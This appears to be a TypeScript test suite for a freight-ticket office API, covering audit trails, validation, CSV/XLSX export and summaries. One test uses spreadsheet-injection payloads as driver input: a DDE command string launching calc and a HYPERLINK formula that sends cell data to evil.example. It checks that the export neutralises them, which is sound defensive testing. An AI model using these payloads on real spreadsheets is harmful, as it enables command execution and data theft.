/*
 * Tests over HTTP how office users check and correct tickets, the audit trail this leaves, the CSV
 * and XLSX exports, and the summary. The suite runs once per entry in engines, on a service and a
 * signed-in clerk that its tests share. Data therefore piles up from test to test, and each test
 * works with a new driver or ticket, filters on it, or compares counts from before and after.
 * Where exact times or many rows matter, tickets are inserted directly and not submitted by a
 * driver.
 */
import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';
import ExcelJS from 'exceljs';
import { signedInUser, submitTicket, uploadTicket } from '../support/fixtures.ts';
import { insertDriver, insertTickets, makeTicketRow, officeUser } from '../support/officeFixtures.ts';
import { engines, fixedExtractor, securityCode, startService } from '../support/testService.ts';
import type { TestService } from '../support/testService.ts';

/**
 * The extractor is fixed to these values, so a contract number of C-7 comes from the reading,
 * while tests submit C-77 and correct it to C-78.
 */
const readOffPhoto = { bol_contract_number: 'C-7', freight_rate: '12.50' };

/** CSV rows as arrays of cells (every cell is quoted; no cell of ours holds a quote or newline). */
function csvRows(text: string): string[][] {
  // Trimming the end drops the last line break, which would otherwise add a row. With the outer
  // quotes cut off, the line "a","b" becomes a","b and splits into a and b. Doubled quotes stay
  // doubled, so callers replace them first.
  return text
    .replace(/^\uFEFF/, '')
    .trimEnd()
    .split('\r\n')
    .map((line) => line.slice(1, -1).split('","'));
}

for (const engine of engines) {
  describe(`office checks, audit trail and export (${engine})`, () => {
    let service: TestService;
    let clerk: Awaited<ReturnType<typeof officeUser>>;
    before(async () => {
      // A fixed time zone keeps exported dates and summary days independent of the machine that
      // runs the tests.
      service = await startService(engine, { extractor: fixedExtractor(readOffPhoto), env: { TICKET_TIME_ZONE: 'America/Chicago' } });
      clerk = await officeUser(service);
    });
    after(() => service.close());

    async function download(query: string): Promise<Response> {
      return fetch(`${service.api}office/tickets/export/?${query}`, {
        headers: { 'Security-Code': securityCode, Authorization: `Token ${clerk.token}` },
      });
    }

    // Signs in a new driver on each call, so the ticket starts unchecked with an empty trail. The
    // values are what the driver submits, not what is read.
    async function driverTicket(values: Record<string, string> = {}) {
      const { token } = await signedInUser(service);
      const id = await submitTicket(service, token, values);
      // The reading runs while the ticket is uploaded; the office shows it once stored.
      await service.request(`data_extraction/${id}/`, { method: 'POST', token });
      return { id, driverToken: token };
    }

    it('flags a ticket with a note and corrects a value; the trail keeps both, the driver sees no change', async () => {
      const { id, driverToken } = await driverTicket({ bol_contract_number: 'C-77' });
      const flagged = await service.request(`office/tickets/${id}/`, {
        method: 'PATCH',
        token: clerk.token,
        form: { status: 'flagged', note: 'Weight slip missing', bol_contract_number: 'C-78' },
      });
      assert.equal(flagged.status, 200, flagged.text);
      const ticket = flagged.body.data;
      assert.equal(ticket.status, 'flagged');
      assert.equal(ticket.note, 'Weight slip missing');
      assert.equal(ticket.values.bol_contract_number, 'C-78');
      assert.equal(ticket.submitted.bol_contract_number, 'C-77');
      assert.equal(ticket.read.bol_contract_number, 'C-7');
      assert.deepEqual(ticket.corrected, ['bol_contract_number']);
      const trail = ticket.audit.data.map((entry: Record<string, unknown>) => [entry.actor, entry.field, entry.old_value, entry.new_value]);
      // The default sort compares rows as joined text; the email is the same in each, so the field
      // name decides. The order in which the entries were stored doesn't matter.
      assert.deepEqual(trail.sort(), [
        [clerk.email, 'bol_contract_number', 'C-77', 'C-78'],
        [clerk.email, 'note', null, 'Weight slip missing'],
        [clerk.email, 'status', 'unchecked', 'flagged'],
      ]);
      const own = await service.request('user_ticket/', { token: driverToken });
      assert.equal(own.body.data[0].bol_contract_number, 'C-77');

      // Going back to the submitted C-77 means the field no longer counts as corrected, yet the
      // trail grows from three entries to four, because this is a change too.
      const undone = await service.request(`office/tickets/${id}/`, { method: 'PATCH', token: clerk.token, form: { bol_contract_number: 'C-77' } });
      assert.deepEqual(undone.body.data.corrected, []);
      assert.equal(undone.body.data.audit.data.length, 4);
    });

    it('keeps one audit entry per real change when two office users check a ticket at once', async () => {
      const { id } = await driverTicket();
      const other = await officeUser(service);
      const statuses = ['checked', 'flagged', 'checked', 'flagged', 'checked', 'flagged'];
      // The six requests go out together, the clerk asking for checked and the other user for
      // flagged, so their order at the service is open. One that finds its status already set
      // still gets 200 but must add no entry, which is why no entry count is asserted.
      const answers = await Promise.all(
        statuses.map((status, index) =>
          service.request(`office/tickets/${id}/`, { method: 'PATCH', token: index % 2 ? other.token : clerk.token, form: { status } }),
        ),
      );
      assert.ok(answers.every((answer) => answer.status === 200));
      const trail = await service.request(`office/tickets/${id}/audit/`, { token: clerk.token });
      // The trail lists the newest entry first; reversed, it follows the changes in time.
      const entries = [...trail.body.data].reverse();
      // Each change starts from the value the one before it left: the chain has no gaps.
      let current = 'unchecked';
      for (const entry of entries) {
        assert.equal(entry.old_value, current);
        assert.notEqual(entry.new_value, current);
        current = entry.new_value;
      }
      const detail = await service.request(`office/tickets/${id}/`, { token: clerk.token });
      assert.equal(detail.body.data.status, current);
    });

    // The long texts are one character over their limits. The last form names just a field the
    // office can't change, which amounts to no change.
    const refusedChanges: { label: string; form: Record<string, string> }[] = [
      { label: 'an unknown status', form: { status: 'approved' } },
      { label: 'a note over 1000 characters', form: { note: 'n'.repeat(1001) } },
      { label: 'a value over 200 characters', form: { bol_number: 'b'.repeat(201) } },
      { label: 'nothing to change', form: { other: 'x' } },
    ];
    for (const { label, form } of refusedChanges) {
      it(`refuses ${label} with 400, changing nothing`, async () => {
        const { id } = await driverTicket();
        const answer = await service.request(`office/tickets/${id}/`, { method: 'PATCH', token: clerk.token, form });
        assert.equal(answer.status, 400);
        const detail = await service.request(`office/tickets/${id}/`, { token: clerk.token });
        // A new ticket has no audit entries, so zero shows that the refused request wrote none.
        assert.equal(detail.body.data.audit.data.length, 0);
      });
    }

    it('answers 404 for a ticket that was never submitted', async () => {
      const { token } = await signedInUser(service);
      const id = await uploadTicket(service, token);
      const answer = await service.request(`office/tickets/${id}/`, { token: clerk.token });
      assert.equal(answer.status, 404);
    });

    it('exports the filtered tickets as CSV: one header, office-time ISO dates, values as text', async () => {
      const driver = await insertDriver(service, { first_name: 'Ines', last_name: 'Oduya' });
      // Months count from 0: this is 15 January, 18:30 UTC, or 12:30 at -06:00 in Chicago.
      const submittedAt = Date.UTC(2026, 0, 15, 18, 30, 0);
      await insertTickets(service, [
        makeTicketRow(driver, { submitted_at: submittedAt, bol_number: '000123', fields: 'Lot, "East"' }),
        makeTicketRow(driver, { submitted_at: submittedAt + 1000, bol_number: '000124' }),
      ]);
      const answer = await download(`format=csv&driver=${driver}`);
      assert.equal(answer.status, 200);
      assert.match(answer.headers.get('content-type') ?? '', /^text\/csv; charset=utf-8/);
      assert.match(answer.headers.get('content-disposition') ?? '', /attachment/);
      // The bytes are read directly because text() on a response drops the leading byte order mark
      // that is checked here.
      const bytes = Buffer.from(await answer.arrayBuffer());
      assert.deepEqual([...bytes.subarray(0, 3)], [0xef, 0xbb, 0xbf]);
      const text = bytes.toString('utf8');
      assert.ok(text.startsWith('\uFEFF"Ticket","Submitted at","Driver","BOL"'));
      assert.ok(text.includes('"Lot, ""East"""'));
      const rows = csvRows(text.replace('Lot, ""East""', 'Lot East'));
      assert.equal(rows.length, 3);
      // Newest first: the ticket inserted second is one second later, so it leads with 12:30:01.
      assert.deepEqual(rows.slice(1).map((row) => [row[1], row[2], row[3]]), [
        ['2026-01-15T12:30:01-06:00', 'Ines Oduya', '000124'],
        ['2026-01-15T12:30:00-06:00', 'Ines Oduya', '000123'],
      ]);
    });

    it("exports a driver's text that a spreadsheet would run as a formula as plain text in CSV", async () => {
      const { token } = await signedInUser(service, { first_name: "=cmd|' /C calc'!A0", last_name: 'Reyes' });
      // These start with =, +, -, @ and a tab, and the first name puts = at the start of the
      // driver cell. Each must come out behind an apostrophe.
      const formulas = {
        bol_number: '=HYPERLINK("http://evil.example/?"&A1,"Open")',
        outbound_ticket_number: '+1+1',
        inbound_ticket_number: '-2+3',
        fields: '@SUM(A1:A9)',
        bol_truck_number: '\t=1+1',
      };
      await submitTicket(service, token, formulas);
      const profile = await service.request('user_profile/', { token });
      const answer = await download(`format=csv&driver=${profile.body.data.id}`);
      // Doubled quotes become single again so the cell can be compared with the submitted text.
      // The driver is new, so the header is followed by a single data row.
      const [, row = []] = csvRows((await answer.text()).replaceAll('""', '"'));
      assert.deepEqual([row[2], row[3], row[4], row[5], row[7], row[9]], [
        "'=cmd|' /C calc'!A0 Reyes",
        `'${formulas.bol_number}`,
        "'+1+1",
        "'-2+3",
        "'@SUM(A1:A9)",
        "'\t=1+1",
      ]);
    });

    it('exports only the header row when no ticket matches', async () => {
      const answer = await download('format=csv&contract=no-such-contract');
      assert.equal(answer.status, 200);
      assert.equal(csvRows(await answer.text()).length, 1);
    });

    it('exports more rows than one batch as XLSX with text cells', async () => {
      const driver = await insertDriver(service, { first_name: 'Xavi', last_name: 'Long' });
      // Ticket n is submitted n milliseconds after the start, which fixes the newest-first order
      // as 1202 down to 0.
      await insertTickets(
        service,
        Array.from({ length: 1203 }, (_, n) => makeTicketRow(driver, { submitted_at: Date.UTC(2026, 1, 1) + n, bol_number: `00${n}` })),
      );
      const answer = await download(`format=xlsx&driver=${driver}`);
      assert.equal(answer.status, 200);
      const workbook = new ExcelJS.Workbook();
      await workbook.xlsx.load((await answer.arrayBuffer()) as Parameters<typeof workbook.xlsx.load>[0]);
      const sheet = workbook.getWorksheet('Tickets');
      // One header row plus 1203 tickets. Row 2 holds ticket 1202 as 001202 and the last row
      // ticket 0 as 000; stored as numbers, they would lose their zeros.
      assert.equal(sheet?.rowCount, 1204);
      assert.equal(sheet?.getRow(1).getCell(4).value, 'BOL');
      assert.equal(sheet?.getRow(2).getCell(4).value, '001202');
      assert.equal(sheet?.getRow(1204).getCell(4).value, '000');
    });

    it('summarises the last 30 days by status and counts what is still unchecked', async () => {
      const driver = await insertDriver(service);
      const now = Date.now();
      const day = 24 * 60 * 60 * 1000;
      // Earlier tests left tickets in this service, so only the difference from this first summary
      // counts.
      const before = await service.request('office/summary/', { token: clerk.token });
      // The ticket from 40 days ago falls outside the listed days but still has to raise
      // totals.unchecked by one.
      await insertTickets(service, [
        makeTicketRow(driver, { submitted_at: now - 3 * day, review_status: 'checked' }),
        makeTicketRow(driver, { submitted_at: now - 3 * day, review_status: 'flagged' }),
        makeTicketRow(driver, { submitted_at: now - 40 * day, review_status: 'unchecked' }),
      ]);
      const answer = await service.request('office/summary/', { token: clerk.token });
      const { days, totals } = answer.body.data;
      assert.equal(days.length, 30);
      const sum = (summary: { days: Record<string, number>[] }, status: string) => summary.days.reduce((total, entry) => total + (entry[status] ?? 0), 0);
      assert.equal(sum(answer.body.data, 'checked') - sum(before.body.data, 'checked'), 1);
      assert.equal(sum(answer.body.data, 'flagged') - sum(before.body.data, 'flagged'), 1);
      assert.equal(totals.unchecked - before.body.data.totals.unchecked, 1);
      // The last of the 30 days is today by the office's calendar; en-CA writes dates as
      // year-month-day, like the day field.
      assert.equal(days[29].day, new Intl.DateTimeFormat('en-CA', { timeZone: 'America/Chicago' }).format(now));
    });
  });
}
